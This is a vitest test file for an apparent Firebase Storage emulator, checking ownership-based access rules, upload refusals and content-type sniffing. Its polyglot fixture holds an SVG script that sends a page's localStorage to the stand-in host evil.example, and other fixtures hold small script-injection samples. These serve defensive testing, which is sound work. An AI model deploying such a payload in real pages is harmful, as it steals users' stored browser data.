import crypto from 'node:crypto';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import {
  type FirebaseStorage,
  deleteObject,
  getBytes,
  getDownloadURL,
  getMetadata,
  listAll,
  ref,
  updateMetadata,
  uploadBytes,
  uploadBytesResumable,
} from 'firebase/storage';
import { type Client, BUCKET, client, sandbox, signedInClient } from './firebase-helpers.js';

let s: Awaited<ReturnType<typeof sandbox>>;
/** The uploader of the objects below (anonymous, as a driver signing up). */
let owner: Client;
/** Another signed-in user. */
let other: Client;
/** Not signed in. */
let nobody: Client;
beforeAll(async () => {
  // One sandbox for nearly all tests, with objects piling up in it; only the restart test starts
  // its own.
  s = await sandbox();
  owner = await signedInClient(s.port);
  other = await signedInClient(s.port);
  nobody = client(s.port);
});
afterAll(async () => {
  // The clients are closed before the server they talk to.
  await Promise.all([owner.close(), other.close(), nobody.close()]);
  await s.close();
});

/** Bytes that start like a JPEG file, then random. */
function jpeg(size: number): Uint8Array {
  const bytes = crypto.randomBytes(size);
  // Overwrites the first four bytes, so `size` must be at least 4, or `set` throws a RangeError.
  // The random rest makes every picture different, so comparing bytes also catches a mix-up of two
  // objects.
  bytes.set([0xff, 0xd8, 0xff, 0xe0]);
  return new Uint8Array(bytes);
}

const PNG_SIGNATURE = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a];

/** A PNG signature followed by an SVG document whose script reads the page's storage. */
function polyglot(): Uint8Array {
  const svg =
    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?" + JSON.stringify(localStorage))</script></svg>';
  return new Uint8Array([...PNG_SIGNATURE, ...Buffer.from(svg)]);
}

/**
 * Needs a signed-in client: `currentUser` is null for `nobody`, and this would throw.
 */
const uid = (c: Client) => c.auth.currentUser!.uid;
/**
 * The custom metadata that makes the given client the owner of what it uploads.
 */
const mine = (c: Client) => ({ owner: uid(c) });
let seq = 0;
/**
 * One counter for all kinds of name: fresh('picture') may give "picture 1.jpg" and the next
 * fresh('refused') "refused 2.jpg".
 */
const fresh = (what: string) => `${what} ${++seq}.jpg`;

/** The owner's new object: its name, bytes and download address. */
async function ownersPicture(): Promise<{ name: string; bytes: Uint8Array; url: string }> {
  const name = fresh('picture');
  const bytes = jpeg(3000);
  // Without the owner entry the upload itself would be refused, as a row further down shows.
  await uploadBytes(ref(owner.storage, name), bytes, { contentType: 'image/jpeg', customMetadata: mine(owner) });
  return { name, bytes, url: await getDownloadURL(ref(owner.storage, name)) };
}

async function bytesAt(
  url: string,
  headers: Record<string, string> = {},
): Promise<{ status: number; bytes: Buffer; headers: Headers }> {
  const res = await fetch(url, { headers });
  return { status: res.status, bytes: Buffer.from(await res.arrayBuffer()), headers: res.headers };
}

type Identity = 'owner' | 'other' | 'nobody';
const as = (who: Identity): FirebaseStorage => ({ owner, other, nobody })[who].storage;
/**
 * Sends the ID token in an Authorization header with the scheme "Firebase". `nobody` gets no
 * header at all, rather than an empty one.
 */
const authHeader = async (who: Identity): Promise<Record<string, string>> =>
  who === 'nobody' ? {} : { authorization: `Firebase ${await { owner, other }[who].auth.currentUser!.getIdToken()}` };

/**
 * `run` has to reject with code storage/unauthorized when refused, because the test looks at
 * nothing else. Operations that only read leave out `unchanged`.
 */
interface Operation {
  /** Runs the operation on the owner's picture as the given identity. */
  run(who: Identity, pic: { name: string; bytes: Uint8Array; url: string }): Promise<unknown>;
  /** Checks afterwards that a refused operation changed nothing. */
  unchanged?(pic: { name: string; bytes: Uint8Array; url: string }): Promise<void>;
}

const OPERATIONS: Record<string, Operation> = {
  getMetadata: { run: (who, pic) => getMetadata(ref(as(who), pic.name)) },
  getDownloadURL: { run: (who, pic) => getDownloadURL(ref(as(who), pic.name)) },
  'download without the token (getBytes)': { run: (who, pic) => getBytes(ref(as(who), pic.name)) },
  updateMetadata: {
    run: (who, pic) => updateMetadata(ref(as(who), pic.name), { customMetadata: { caption: 'changed' } }),
    async unchanged(pic) {
      expect((await getMetadata(ref(owner.storage, pic.name))).customMetadata).toEqual(mine(owner));
    },
  },
  overwrite: {
    run: (who, pic) =>
      uploadBytes(ref(as(who), pic.name), jpeg(100), {
        contentType: 'image/jpeg',
        customMetadata: who === 'nobody' ? {} : mine({ owner, other }[who]),
      }),
    async unchanged(pic) {
      const got = await bytesAt(pic.url);
      expect(got.status).toBe(200);
      expect(got.bytes.equals(Buffer.from(pic.bytes))).toBe(true);
    },
  },
  delete: {
    run: (who, pic) => deleteObject(ref(as(who), pic.name)),
    async unchanged(pic) {
      expect((await bytesAt(pic.url)).status).toBe(200);
    },
  },
  'download by token': {
    async run(who, pic) {
      const got = await bytesAt(pic.url, await authHeader(who));
      if (got.status !== 200) throw Object.assign(new Error(`status ${got.status}`), { code: 'storage/unauthorized' });
      expect(got.bytes.equals(Buffer.from(pic.bytes))).toBe(true);
    },
  },
  'download with a wrong token': {
    async run(who, pic) {
      const got = await bytesAt(pic.url.replace(/token=[^&]+/, `token=${crypto.randomUUID()}`), await authHeader(who));
      if (got.status !== 200) throw Object.assign(new Error(`status ${got.status}`), { code: 'storage/unauthorized' });
    },
  },
};

// identity × operation → allowed
const VERDICTS: Array<[string, Identity, boolean]> = [
  ['getMetadata', 'owner', true],
  ['getMetadata', 'other', false],
  ['getMetadata', 'nobody', false],
  ['getDownloadURL', 'owner', true],
  ['getDownloadURL', 'other', false],
  ['getDownloadURL', 'nobody', false],
  ['download without the token (getBytes)', 'owner', true],
  ['download without the token (getBytes)', 'other', false],
  ['download without the token (getBytes)', 'nobody', false],
  ['updateMetadata', 'owner', true],
  ['updateMetadata', 'other', false],
  ['updateMetadata', 'nobody', false],
  ['overwrite', 'owner', true],
  ['overwrite', 'other', false],
  ['overwrite', 'nobody', false],
  ['delete', 'owner', true],
  ['delete', 'other', false],
  ['delete', 'nobody', false],
  ['download by token', 'owner', true],
  ['download by token', 'other', true],
  ['download by token', 'nobody', true],
  ['download with a wrong token', 'owner', true],
  ['download with a wrong token', 'other', false],
  ['download with a wrong token', 'nobody', false],
];

describe('storage: who may do what with an object', () => {
  // Eight operations by three identities make 24 cases. With the right token anyone may download,
  // signed in or not; everything else is the owner's alone.
  test.each(VERDICTS)('%s by %s: allowed %s', async (op, who, allowed) => {
    // A new picture per case, since some operations delete or replace it.
    const pic = await ownersPicture();
    // Started but not yet awaited, so that either branch can take the promise and check success or
    // refusal.
    const run = OPERATIONS[op].run(who, pic);
    if (allowed) {
      await run;
    } else {
      await expect(run).rejects.toMatchObject({ code: 'storage/unauthorized' });
      // Looks at the object after the refusal, since an error code alone does not show that
      // nothing was changed.
      await OPERATIONS[op].unchanged?.(pic);
    }
  });

  test('the owner overwrites, changes and deletes; afterwards the object is gone for everyone', async () => {
    const pic = await ownersPicture();
    const next = jpeg(1234);
    await uploadBytes(ref(owner.storage, pic.name), next, { contentType: 'image/jpeg', customMetadata: mine(owner) });
    // Asked for again after the overwrite, so the check does not rest on the earlier address.
    const url = await getDownloadURL(ref(owner.storage, pic.name));
    expect((await bytesAt(url)).bytes.equals(Buffer.from(next))).toBe(true);
    const changed = await updateMetadata(ref(owner.storage, pic.name), { customMetadata: { caption: 'me' } });
    // The update names only the caption and the owner entry stays: custom metadata is merged, not
    // replaced.
    expect(changed.customMetadata).toEqual({ ...mine(owner), caption: 'me' });
    await deleteObject(ref(owner.storage, pic.name));
    // The address carries the token that worked a moment ago, yet with the object gone the answer
    // is 403 and not 404.
    expect((await bytesAt(url)).status).toBe(403);
    // with no object left the rules have no owner to compare: refused, as Firebase answers, not "not found"
    await expect(getMetadata(ref(owner.storage, pic.name))).rejects.toMatchObject({ code: 'storage/unauthorized' });
  });

  test.each([
    ['hand the object to another user', () => ({ customMetadata: { owner: uid(other) } })],
    ['remove the owner', () => ({ customMetadata: { owner: null as unknown as string } })],
    ['declare it SVG', () => ({ contentType: 'image/svg+xml' })],
  ])('the owner cannot %s', async (_what, change) => {
    const pic = await ownersPicture();
    await expect(updateMetadata(ref(owner.storage, pic.name), change())).rejects.toMatchObject({
      code: 'storage/unauthorized',
    });
    const meta = await getMetadata(ref(owner.storage, pic.name));
    expect(meta).toMatchObject({ contentType: 'image/jpeg', customMetadata: mine(owner) });
  });

  test('the type stays the one the content shows: declaring another picture type is refused', async () => {
    const pic = await ownersPicture();
    await expect(updateMetadata(ref(owner.storage, pic.name), { contentType: 'image/png' })).rejects.toMatchObject({
      code: 'storage/unknown',
      status: 400,
    });
    expect((await getMetadata(ref(owner.storage, pic.name))).contentType).toBe('image/jpeg');
  });

  test('nobody lists the bucket', async () => {
    // Puts an object in, so the refusal is not just the answer for an empty bucket.
    await ownersPicture();
    await expect(listAll(ref(owner.storage))).rejects.toMatchObject({ code: 'storage/unauthorized' });
    await expect(listAll(ref(nobody.storage))).rejects.toMatchObject({ code: 'storage/unauthorized' });
  });
});

describe('storage: uploads', () => {
  test('an anonymous user uploads a picture; it comes back by token without sign-in, as its content type, with the safe headers', async () => {
    const bytes = jpeg(5000);
    const name = 'Tue Mar 03 2020 14:05:00 GMT+0530 (India Standard Time) 0a1b2c3d4e5f';
    expect(owner.auth.currentUser!.isAnonymous).toBe(true);
    const res = await uploadBytes(ref(owner.storage, name), bytes, {
      contentType: 'image/jpeg',
      customMetadata: mine(owner),
    });
    expect(res.metadata).toMatchObject({
      name,
      bucket: BUCKET,
      contentType: 'image/jpeg',
      size: 5000,
      customMetadata: mine(owner),
    });
    const url = await getDownloadURL(ref(owner.storage, name));
    expect(url).toContain(`/v0/b/${BUCKET}/o/${encodeURIComponent(name)}?alt=media&token=`);
    const got = await bytesAt(url);
    expect(got.status).toBe(200);
    expect(got.bytes.equals(Buffer.from(bytes))).toBe(true);
    expect(got.headers.get('content-type')).toBe('image/jpeg');
    expect(got.headers.get('x-content-type-options')).toBe('nosniff');
    expect(got.headers.get('content-security-policy')).toBe('sandbox');
    // without the token and without sign-in: refused
    expect((await bytesAt(url.replace(/&token=[^&]+/, ''))).status).toBe(403);
  });

  test('a resumable upload in several chunks keeps every byte', async () => {
    const bytes = jpeg(900 * 1024);
    const task = uploadBytesResumable(ref(owner.storage, 'big.jpg'), bytes, {
      contentType: 'image/jpeg',
      customMetadata: mine(owner),
    });
    const chunks: number[] = [];
    task.on('state_changed', (snap) => chunks.push(snap.bytesTransferred));
    await task;
    expect(new Set(chunks).size).toBeGreaterThan(1);
    const meta = await getMetadata(ref(owner.storage, 'big.jpg'));
    expect(meta.size).toBe(bytes.length);
    const got = (await bytesAt(await getDownloadURL(ref(owner.storage, 'big.jpg')))).bytes;
    expect(got.equals(Buffer.from(bytes))).toBe(true);
  });

  test('a resumable upload that names no owner is refused at its start', async () => {
    const task = uploadBytesResumable(ref(owner.storage, fresh('resumable')), jpeg(600 * 1024), {
      contentType: 'image/jpeg',
    });
    await expect(task).rejects.toMatchObject({ code: 'storage/unauthorized' });
  });

  const svg = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');
  // what, uploader, bytes, declared type, custom metadata → the SDK's error code (status)
  test.each<[string, Identity, () => Uint8Array, string, (() => Record<string, string>) | null, string, number]>([
    [
      'not signed in',
      'nobody',
      () => jpeg(100),
      'image/jpeg',
      () => ({ owner: 'someone' }),
      'storage/unauthorized',
      403,
    ],
    ['without an owner', 'owner', () => jpeg(100), 'image/jpeg', null, 'storage/unauthorized', 403],
    [
      'naming another user as owner',
      'owner',
      () => jpeg(100),
      'image/jpeg',
      () => mine(other),
      'storage/unauthorized',
      403,
    ],
    [
      'above 10 MB',
      'owner',
      () => jpeg(10 * 1024 * 1024 + 1),
      'image/jpeg',
      () => mine(owner),
      'storage/unauthorized',
      403,
    ],
    ['declared as text', 'owner', () => jpeg(100), 'text/plain', () => mine(owner), 'storage/unauthorized', 403],
    ['an SVG picture', 'owner', () => svg, 'image/svg+xml', () => mine(owner), 'storage/unauthorized', 403],
    ['an SVG picture declared as PNG', 'owner', () => svg, 'image/png', () => mine(owner), 'storage/unknown', 400],
    [
      'a PNG signature with SVG script declared as SVG',
      'owner',
      polyglot,
      'image/svg+xml',
      () => mine(owner),
      'storage/unauthorized',
      403,
    ],
    [
      'text declared as JPEG',
      'owner',
      () => new TextEncoder().encode('hello, not a picture'),
      'image/jpeg',
      () => mine(owner),
      'storage/unknown',
      400,
    ],
    [
      'an HTML page declared as GIF',
      'owner',
      () => new TextEncoder().encode('<html><script>alert(1)</script></html>'),
      'image/gif',
      () => mine(owner),
      'storage/unknown',
      400,
    ],
  ])('refused: %s', async (_what, who, bytes, contentType, custom, code, status) => {
    const name = fresh('refused');
    await expect(
      uploadBytes(ref(as(who), name), bytes(), { contentType, ...(custom ? { customMetadata: custom() } : {}) }),
    ).rejects.toMatchObject({
      code,
      status,
    });
    // nothing was stored
    expect(s.ctx.db.prepare('SELECT count(*) AS n FROM fb_storage_objects WHERE name = ?').get(name)).toEqual({ n: 0 });
  });

  test('a PNG signature with SVG script declared as PNG is kept and served as PNG, never run', async () => {
    const name = fresh('polyglot');
    const res = await uploadBytes(ref(owner.storage, name), polyglot(), {
      contentType: 'image/png',
      customMetadata: mine(owner),
    });
    expect(res.metadata.contentType).toBe('image/png');
    const got = await bytesAt(await getDownloadURL(ref(owner.storage, name)));
    expect(got.status).toBe(200);
    expect(got.headers.get('content-type')).toBe('image/png');
    expect(got.headers.get('x-content-type-options')).toBe('nosniff');
    expect(got.headers.get('content-security-policy')).toBe('sandbox');
  });

  test.each([
    ['a JPEG declared as PNG', () => jpeg(200), 'image/png', 'image/jpeg'],
    [
      'a GIF declared as JPEG',
      () => new Uint8Array([...Buffer.from('GIF89a'), ...crypto.randomBytes(50)]),
      'image/jpeg',
      'image/gif',
    ],
    [
      'a WebP declared as PNG',
      () =>
        new Uint8Array([...Buffer.from('RIFF'), 0x40, 0, 0, 0, ...Buffer.from('WEBPVP8 '), ...crypto.randomBytes(50)]),
      'image/png',
      'image/webp',
    ],
  ])('%s is kept and served as what its content is', async (_what, bytes, declared, found) => {
    const name = fresh('typed');
    const res = await uploadBytes(ref(owner.storage, name), bytes(), {
      contentType: declared,
      customMetadata: mine(owner),
    });
    expect(res.metadata.contentType).toBe(found);
    expect((await bytesAt(await getDownloadURL(ref(owner.storage, name)))).headers.get('content-type')).toBe(found);
  });

  test('answers to another origin expose the headers the SDK reads', async () => {
    const res = await fetch(`${s.url}/v0/b/${BUCKET}/o?name=x.jpg`, {
      method: 'OPTIONS',
      headers: {
        origin: 'http://localhost:4200',
        'access-control-request-method': 'PATCH',
        'access-control-request-headers': 'x-goog-upload-protocol,authorization',
      },
    });
    expect(res.status).toBeLessThan(300);
    expect(res.headers.get('access-control-allow-origin')).toBe('http://localhost:4200');
    expect(res.headers.get('access-control-allow-methods')).toMatch(/PATCH/);
    const up = await fetch(`${s.url}/v0/b/${BUCKET}/o?name=x.jpg`, {
      method: 'POST',
      headers: { origin: 'http://localhost:4200' },
    });
    expect(up.headers.get('access-control-expose-headers')).toMatch(/X-Goog-Upload-Status/);
  });

  test('uploads and their owners survive a restart', async () => {
    const dir = (await import('./firebase-helpers.js')).tempDir();
    let s1 = await sandbox(dir);
    const c1 = await signedInClient(s1.port);
    const bytes = jpeg(2048);
    await uploadBytes(ref(c1.storage, 'kept.jpg'), bytes, { contentType: 'image/jpeg', customMetadata: mine(c1) });
    const url = new URL(await getDownloadURL(ref(c1.storage, 'kept.jpg')));
    const keptUid = uid(c1);
    await c1.close();
    await s1.close();
    s1 = await sandbox(dir);
    try {
      const got = await bytesAt(`${s1.url}${url.pathname}${url.search}`);
      expect(got.bytes.equals(Buffer.from(bytes))).toBe(true);
      // the owner recorded before the restart still decides
      const stranger = await signedInClient(s1.port);
      await expect(deleteObject(ref(stranger.storage, 'kept.jpg'))).rejects.toMatchObject({
        code: 'storage/unauthorized',
      });
      await stranger.close();
      expect(s1.ctx.db.prepare('SELECT metadata FROM fb_storage_objects WHERE name = ?').get('kept.jpg')).toEqual({
        metadata: JSON.stringify({ owner: keptUid }),
      });
    } finally {
      await s1.close();
    }
  });
});
